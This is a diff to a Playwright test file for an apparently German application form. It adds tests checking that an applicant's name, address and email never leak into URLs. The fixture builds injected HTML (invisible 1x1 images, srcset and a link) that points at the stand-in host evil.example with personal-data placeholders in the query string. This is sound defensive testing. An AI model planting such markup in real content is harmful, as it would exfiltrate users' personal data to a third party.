@@ -1,5 +1,5 @@
 import { Page } from '@playwright/test';
-import { MIT_FOTOS, MIT_SERVICEKONTO, ZAHLER } from './abschluss-daten';
+import { MIT_FOTOS, MIT_SERVICEKONTO, PERSON, ZAHLER } from './abschluss-daten';
 import {
   LANGER_START,
   Steuerung,
@@ -23,7 +23,7 @@ const NR: Record<string, number> = {
   stammdaten: 509,
   video1: 515,
   frage1: 519,
-  frage5: 434,
+  frage5: 407,
   fragen: 392,
   bezahlen: 340,
   gratulation: 388,
@@ -249,6 +249,71 @@ async function kanarie(page: Page): Promise<unknown> {
   await bilder_fertig(page.locator('body'));
   return page.evaluate(() => (window as unknown as { __kanarie?: unknown }).__kanarie);
 }
+
+test.describe("the applicant's values stay on the device", () => {
+  /** A block that would carry the values in addresses to a foreign host: pictures and a link. */
+  const abgreifer = (platzhalter: string[]) => {
+    const alle = platzhalter.join('|');
+    return (
+      `Für ${platzhalter.join(' ')}.` +
+      `<img alt="" width="1" height="1" src="https://evil.example/p.png?${alle}">` +
+      `<img alt="" width="1" height="1" srcset="https://evil.example/s.png?${alle} 1x">` +
+      `<a href="https://evil.example/?${alle}" title="${alle}">Mehr</a>`
+    );
+  };
+
+  for (const fall of [
+    {
+      seite: 'frage5',
+      platzhalter: ['{Vorname}', '{Nachname}'],
+      werte: [PERSON.vorname, PERSON.nachname],
+      setze: (d: Daten, html: string) => (d['checkbox'] = [{ text: html }]),
+      speicher: { ...MIT_FOTOS, aktuelle_seite: 'frage5' },
+      block: 'app-frage5 #frageLabel',
+    },
+    {
+      seite: 'gratulation',
+      platzhalter: ['{strasse}', '{hausnummer}', '{ort}', '{email}'],
+      werte: [PERSON.strasse, PERSON.hausnummer, PERSON.wohnort, PERSON.email],
+      // The e-mail option, which identification by photographs offers.
+      setze: (d: Daten, html: string) => {
+        const liste = d['liste'] as Record<string, Daten>;
+        liste['1'] = { ...liste['1'], p: html };
+      },
+      speicher: { ...MIT_FOTOS, bezahlen_zeitstempel: ZEITSTEMPEL, aktuelle_seite: 'gratulation' },
+      block: 'app-gratulation ion-radio-group ion-item:nth-of-type(2)',
+    },
+  ]) {
+    test(`${fall.seite}: placeholders are filled into the text, never into an address`, async ({
+      page,
+      context,
+      steuerung,
+    }) => {
+      const fremd: string[] = [];
+      await context.route(/evil\.example/, (r) => {
+        fremd.push(decodeURIComponent(r.request().url()));
+        return r.abort();
+      });
+      await setze_zahlung(steuerung, { ...ZAHLER, zeitstempel: ZEITSTEMPEL, status: 1 });
+      await ersetze_inhalt(steuerung, NR[fall.seite], (d) =>
+        fall.setze(d, abgreifer(fall.platzhalter)),
+      );
+      page = await starte_mit(page, fall.speicher);
+      const block = page.locator(fall.block);
+      await expect(block).toContainText(`Für ${fall.werte.join(' ')}.`);
+      await bilder_fertig(block);
+      const markup = await block.evaluate((b) =>
+        [...b.querySelectorAll('img, a')].map((e) => e.outerHTML).join(' '),
+      );
+      await block.getByText('Mehr', { exact: true }).click();
+      await expect.poll(() => fremd.some((a) => a.includes('evil.example/?'))).toBe(true);
+      for (const wert of fall.werte) {
+        expect(markup).not.toContain(wert);
+        expect(fremd.join(' ')).not.toContain(wert);
+      }
+    });
+  }
+});
 
 test.describe('script never runs', () => {
   test('names in the declaration label show literally', async ({ page }) => {
